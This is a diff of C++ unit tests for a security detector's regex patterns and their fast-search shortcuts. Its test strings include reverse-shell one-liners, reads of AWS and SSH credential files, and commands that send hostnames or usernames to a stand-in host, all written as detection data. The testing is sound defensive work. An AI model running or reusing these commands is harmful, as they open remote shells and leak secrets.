@@ -11,6 +11,7 @@
 #include <vector>
 
 #include "detect/hexname.h"
+#include "detect/secretread.h"
 #include "detect/tables/detect_patterns.h"
 #include "platform/screen.h"
 
@@ -187,7 +188,11 @@ std::vector<std::string> pyInputPieces() {
   return {"request", "requests", "xrequest", "cgi", "os", "xos", "self", "myself", ".", " . ", "\n.", ".\t",
           "args", "form", "json", "GET", "get_json", "FieldStorage", "environ", "get", "[", "(", " (", "'", "\"",
           "QUERY_STRING", "HTTP_X", "REQUEST_URI", "recv", "recvfrom", "path", "headers", "rfile", " ", "\n", "x",
-          "_", "\v", "sock.recv(", "os.environ['HTTP_A'", "request.form"};
+          "_", "\v", "sock.recv(", "os.environ['HTTP_A'", "request.form",
+          // the names read for something else, and the words after them cut short
+          "self.assertEqual(", "self.path_x", "self . headers", "os.path.join(", "request.param", "recvx(",
+          "recvfrom (", "os.environ.get(", "os.environ [", "os.environ.copy()", "'QUERY_STRING", "\"HTTP_", "HTTP_",
+          "cgi.FieldStorage(", "cgi.Field", "get_json", "GETX", "data_", ".recvfromx("};
 }
 
 // The remote-shell one-liners, netcat's spelled in every case and run
@@ -456,7 +461,14 @@ TEST(Shortcuts, StartsWideAndNarrow) {
   };
   std::vector<std::string> decode = decodePieces();
   for (const char* more : {". ", ".\t", ". DecodeString(", ".unpack('m')", "xatob(", "_Buffer.from(", "Buf", "zl",
-                           "gz", "op", "a2", "b6", "Fr", "St", "by", "\n\n"})
+                           "gz", "op", "a2", "b6", "Fr", "St", "by", "\n\n",
+                           // the objects of a single decoding call named for something else
+                           "String", "String\",", "String.fromCharCode(", "String . fromCharCode (", "bytes}",
+                           "bytes.fromhex(", "bytes.decode(", "codecs.charmap_decode(", "codecs . decode (",
+                           "Base64.decode64", "Base64.strict_decode64x", "Base64 . urlsafe_decode64", "base64 -d",
+                           "base64\t--decode", "base64_decode (", "base64 -dx", "base64-encoded", "base64 -D",
+                           "marshal.loads(", "marshal.dumps(", "Buffer.from (", "Buffer.alloc(", "zlib.decompress(",
+                           "zlib.compress(", "bz2 . decompress(", "fromCharCode", "decode64"})
     decode.emplace_back(more);
   decode.emplace_back(40, 'q');
   std::vector<std::string> fetch = fetchPieces();
@@ -468,8 +480,15 @@ TEST(Shortcuts, StartsWideAndNarrow) {
                            "'.docker', 'config.json'", "\".kube\" / \"config\"", "[System.Environment]::",
                            "GetEnvironmentVariables(", "Get-ChildItem Env:", "ls env:", "dir -Path env:",
                            "repr(environ)", "getenv(\"API_TOKEN\")", "process.env.GH_TOKEN", "ENV.each",
-                           "os . Environ ( )", "_", "9", "~", "/", "[", "\"", "'"})
+                           "os . Environ ( )", "_", "9", "~", "/", "[", "\"", "'",
+                           // the folders' names led by a dot with something else after them
+                           ".aws.amazon.com", ".AWS/", ".ssh\\", ".SSH.", ".config.json", ".Docker.", ".kube",
+                           ".azure/", ".cargo ", ".git-credentials", ".password-storex", "\\", "credentials"})
     secret.emplace_back(more);
+  for (const char* more : {"requests.get(", "requests . post (", "requests.Session(", "requests.</p>", "http.Request",
+                           "http.get(", "https . get (", "httpx.stream(", "httpx.post(", "http.Get(", "https.Get(",
+                           "wget.download(", "wget.x(", "URI.open(", "URI.parse(", "request (", "get(", "Get"})
+    fetch.emplace_back(more);
   fetch.emplace_back(40, 'q');
   fetch.emplace_back(std::string(20, ' ') + "(");
   std::vector<std::string> shell = revShellPieces();
@@ -477,7 +496,11 @@ TEST(Shortcuts, StartsWideAndNarrow) {
                            "socatx", "exec:", "mkfifo", "mkfifo ", "mkfifo\t/f", "xmkfifo", "ope", "open (  STDIN",
                            "open(stdin", "os . dup2", "os.path", "fso", "fsockopen (", "TCPSocket", "TCPSocket . open(",
                            "/dev/", "/dev/tcp/", "_/dev/udp/", "nc.", "nC\t", "Ncat ", "NcAt.ExE ", "-e", "-C", "-i",
-                           "<&", " >&", "0>&1", "3", "/", "1/2", "\xE9", "9", "\n\n"})
+                           "<&", " >&", "0>&1", "3", "/", "1/2", "\xE9", "9", "\n\n",
+                           // a descriptor handed on, to a shell or not
+                           "os.dup2(w, fd)", "os.dup2(s.fileno(), 0)", "os . dup2 ( s_1 . fileno ( ) , 0 ) ",
+                           "os.dup2(s.fileno(),1)", "os.dup2(.fileno(),0)", "dup2(", ".fileno()", ",0)", " 0 )",
+                           "/bin/sh", "/bin/dash", "/bin/", "pty . spawn", "pty.", "spawn", "pt"})
     shell.emplace_back(more);
   shell.emplace_back(40, 'q');
   shell.emplace_back(70, ' ');
@@ -488,7 +511,8 @@ TEST(Shortcuts, StartsWideAndNarrow) {
       "accept", "net", "Dial", "DialTCP", "Timeout", "TcpStream", "::", "new", "Socket", "TcpClient",
       "createConnection", "anew", "net.", "(", "((", " ", "\t", "\n", ",", "80", "123456", "x", "_", "\xE9",
       std::string(33, 'n'), "net.connect(", ".connect((", ".connect( 80 ,", "new net.Socket(", "new Socket(",
-      "socket.create_connection(", "TcpStream::connect(", "net.DialTimeout("};
+      "socket.create_connection(", "TcpStream::connect(", "net.DialTimeout(", ".connection.", ".connect() ",
+      ".connect ( (", "socket.socket(", "socket . create_connection (", "create_connection ("};
   const startCase cases[] = {
       {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall, decode, 60, 5000},
       {"fetch site", pat::kFetchSite, shortcut::kFetchSite, fetch, 60, 2000},
@@ -551,12 +575,24 @@ TEST(Shortcuts, RemoteShellStartsOnOneLiners) {
       {"open(STDOUT, \">&S\");", false},
       {"os.dup2(s.fileno(),0); pty.spawn(\"/bin/sh\")", true},
       {"os.path.join(s.fileno(),0) pty.spawn", false},
+      {"os . dup2 ( s . fileno ( ) , 0 ) ; os.execl('/bin/bash')", true},
+      {"os.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")", false},
+      {"os.dup2(s.fileno(),1); pty.spawn(\"/bin/sh\")", false},
+      {"os.dup2(fd, 0); pty.spawn(\"/bin/sh\")", false},
+      {"os.dup2(s.fileno(),0);/bin/ls", false},
       {"$s=fsockopen(\"h\",1);shell_exec('sh <&3');", true},
       {"c=TCPSocket.new(\"h\",1);while(l=c.gets);IO.popen(l)", true},
       {"TCPSocket.new is how the base class opens sockets", false},
   };
   const Regex checked(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny);
   const Regex engine(pat::kRevShellAny, Regex::Mode::kLatin1);
+  // A dup2's shell is looked for as far as 200 bytes on its line.
+  for (size_t gap : {0, 199, 200, 201})
+    for (const char* shell : {"/bin/zsh", "pty . spawn"}) {
+      const std::string t = "os.dup2(s.fileno(),0)" + std::string(gap, ';') + shell;
+      ASSERT_EQ(engine.Match(t), gap <= 200) << t;
+      EXPECT_EQ(spans(checked, t), spans(engine, t)) << t;
+    }
   for (const auto& c : cases) {
     for (const std::string& t : {std::string(c.text), "basic dash of soc, ope: osx fso" + std::string(40, ' ') + c.text}) {
       ASSERT_EQ(engine.Match(t), c.match) << t;
@@ -569,9 +605,136 @@ TEST(Shortcuts, RemoteShellStartsOnOneLiners) {
   shortcut::UseWideSearches(true);
 }
 
+// The starts read the fixed words after a lead: each pattern's matches
+// and the near misses that share its lead, written out, at the text's
+// start and deep in a text where the wide search reads them.
+TEST(Shortcuts, StartsReadTheWordsAfterALead) {
+  const struct {
+    std::string_view pattern;
+    const platform::Shortcut& shortcut;
+    const char* text;
+    bool match;
+  } cases[] = {
+      {pat::kInputPy, shortcut::kInputPy, "q = request.args['q']", true},
+      {pat::kInputPy, shortcut::kInputPy, "q = request.param('q')", false},
+      {pat::kInputPy, shortcut::kInputPy, "p = self . headers", true},
+      {pat::kInputPy, shortcut::kInputPy, "self.assertEqual(self.path_x, 1)", false},
+      {pat::kInputPy, shortcut::kInputPy, "os.environ.get( 'HTTP_HOST')", true},
+      {pat::kInputPy, shortcut::kInputPy, "os.environ['HTTP_']", false},
+      {pat::kInputPy, shortcut::kInputPy, "os.path.join(a, b)", false},
+      {pat::kInputPy, shortcut::kInputPy, "d = s.recvfrom (1024)", true},
+      {pat::kInputPy, shortcut::kInputPy, "d = s.recvx(1024)", false},
+      {pat::kInputPy, shortcut::kInputPy, "f = cgi.FieldStorage()", true},
+      {pat::kRevPyAnchor, shortcut::kPyConnect, "s.connect ( (h, 80))", true},
+      {pat::kRevPyAnchor, shortcut::kPyConnect, "s.connect(addr)", false},
+      {pat::kRevPyAnchor, shortcut::kPyConnect, "socket . create_connection ((h, 80))", true},
+      {pat::kRevPyAnchor, shortcut::kPyConnect, "socket.socket(socket.AF_INET)", false},
+      {pat::kFetchSite, shortcut::kFetchSite, "r = requests . get (u)", true},
+      {pat::kFetchSite, shortcut::kFetchSite, "see the requests.Session docs", false},
+      {pat::kFetchSite, shortcut::kFetchSite, "httpx.stream('GET', u)", true},
+      {pat::kFetchSite, shortcut::kFetchSite, "https.Get(u) http.Request(u)", false},
+      {pat::kFetchSite, shortcut::kFetchSite, "wget.download(u)", true},
+      {pat::kFetchSite, shortcut::kFetchSite, "URI.open(u)", true},
+      {pat::kFetchSite, shortcut::kFetchSite, "URI.parse(u)", false},
+      {pat::kSecretSource, shortcut::kSecretSource, "open(home + '/.AWS/credentials')", true},
+      {pat::kSecretSource, shortcut::kSecretSource, "https://docs.aws.amazon.com/x", false},
+      {pat::kSecretSource, shortcut::kSecretSource, "p = '.ssh\\id_ed25519'", true},
+      {pat::kSecretSource, shortcut::kSecretSource, "key.ssh.example", false},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "s = String . fromCharCode (72)", true},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "{\"type\": \"String\", \"bytes\": 4}", false},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "codecs.decode(s, 'rot13')", true},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "codecs.charmap_decode(s)", false},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "echo x | base64 --decode", true},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "a base64-encoded value, base64 -dx", false},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "Base64.strict_decode64(s)", true},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "Base64.strict_decode64x(s)", false},
+      {pat::kDecodeCall, shortcut::kDecodeCall, "bytes.fromhex(h) marshal.loads(b)", true},
+  };
+  for (const auto& c : cases) {
+    const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
+    const Regex engine(c.pattern, Regex::Mode::kLatin1);
+    for (const std::string& t : {std::string(c.text), std::string(70, ' ') + c.text + std::string(40, ' ')}) {
+      ASSERT_EQ(engine.Match(t), c.match) << t;
+      for (bool wide : {true, false}) {
+        shortcut::UseWideSearches(wide);
+        EXPECT_EQ(spans(checked, t), spans(engine, t)) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
+      }
+    }
+  }
+  shortcut::UseWideSearches(true);
+}
+
+// The identity rule searches the pattern's alternatives one at a time,
+// each where its words stand: it finds what the whole pattern finds, on
+// each alternative's matches and near misses written out, and on texts
+// made of their pieces, from the start and from inside a text.
+TEST(Shortcuts, IdentityAlternativesFindWhatTheWholeFinds) {
+  const Regex engine(pat::kIdentitySent, Regex::Mode::kLatin1);
+  ASSERT_EQ(platform::TopAlternatives(pat::kIdentitySent).size(), 5u);
+  auto offsets = [](std::string_view text, const std::vector<std::string_view>& ms) {
+    std::vector<std::pair<size_t, size_t>> out;
+    for (std::string_view m : ms) out.emplace_back(m.data() - text.data(), m.size());
+    return out;
+  };
+  const struct {
+    const char* text;
+    bool match;
+  } cases[] = {
+      {"h = socket.gethostname()\nrequests.post(url, data=h)", true},
+      {"h = socket.gethostname()\n# nothing sent", false},
+      {"requests.get('https://x.y/?u=' + getpass.getuser())", true},
+      {"requests.get('https://x.y/')\nu = getpass.getuser()", false},
+      {"gethostbyname(socket.gethostname() + '.x.y')", true},
+      {"gethostbyname('a' + '.x.y')", false},
+      {"curl https://x.y/$(hostname)", true},
+      {"curl https://x.y/ && hostname", false},
+      {"`whoami` | curl -d @- https://x.y", true},
+      {"`whoami` | ping x.y", false},
+      {"$(whoami) ; nslookup x.y", true},
+      {"d = dict(os.environ); fetch(u, {body: d})", true},
+      {"os.environ.copy()\nurlopen(u)", true},
+      {"platform.uname() then sendto(s)", true},
+      {"xos.uname() then sendto(s)", false},
+      // White space inside a lead or a read runs over lines; what lies
+      // between them does not.
+      {"requests.get(socket\n.gethostname())", true},
+      {"requests\n.get(x + os.getenv('USERNAME'))", true},
+      {"requests.get(u,\n socket.gethostname())", false},
+      {"$(\nhostname\n) ; curl x.y", true},
+      {"`\nwhoami\n`\nwget x.y", false},
+      {"curl x.y\n$(hostname)", false},
+      {"sendto(s, os.environ)", true},
+  };
+  for (const auto& c : cases) {
+    for (const std::string& t : {std::string(c.text), "os str = `$ dig " + std::string(c.text)}) {
+      ASSERT_EQ(engine.Match(c.text), c.match) << c.text;
+      EXPECT_EQ(offsets(t, identitySentMatches(t)), spans(engine, t)) << t;
+    }
+  }
+  std::vector<std::string> pieces = identityPieces();
+  for (const char* more : {"requests\n.get(", "socket\n.", "\n.gethostname()", "$(\nhostname\n)", "`\nwhoami`",
+                           "os.getenv('USERNAME')", "post", "pos", "os.", "getpass", "platform", "(", "\n("})
+    pieces.emplace_back(more);
+  std::mt19937 rng(41);
+  int matched = 0;
+  for (int n = 0; n < 20000; ++n) {
+    std::string t;
+    const int parts = static_cast<int>(rng() % 24);
+    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
+    const auto want = spans(engine, t);
+    matched += !want.empty();
+    ASSERT_EQ(offsets(t, identitySentMatches(t)), want) << "on \"" << t << "\"";
+    const std::string_view tail = std::string_view(t).substr(t.size() / 3);
+    ASSERT_EQ(offsets(tail, identitySentMatches(tail)), spans(engine, tail)) << "on the tail of \"" << t << "\"";
+  }
+  EXPECT_GT(matched, 2000);
+}
+
 // The secret sources' check asks the screen about the files' half and reads
 // the environment's half itself: with the screen in place it lets through
-// every text the pattern matches, and keeps out many it does not.
+// every text the pattern matches, and keeps out many it does not; where
+// the screen rules the files' half out, the places a match can begin are
+// the environment's readings alone.
 TEST(Shortcuts, SecretSourceCheckNeverHidesAMatch) {
   const Regex checked(pat::kSecretSource, Regex::Mode::kLatin1, shortcut::kSecretSource);
   const Regex engine(pat::kSecretSource, Regex::Mode::kLatin1);
@@ -587,7 +750,13 @@ TEST(Shortcuts, SecretSourceCheckNeverHidesAMatch) {
     platform::ScreenScope scope(t);
     const auto want = spans(engine, t);
     matched += !want.empty();
-    ASSERT_EQ(spans(checked, t), want) << "on \"" << t << "\"";
+    // Where the screen rules the files' names out, only the environment's
+    // readings are looked for.
+    for (bool wide : {true, false}) {
+      shortcut::UseWideSearches(wide);
+      ASSERT_EQ(spans(checked, t), want) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
+    }
+    shortcut::UseWideSearches(true);
     kept += !checked.MayMatch(t);
     screenKept += !engine.MayMatch(t);
   }
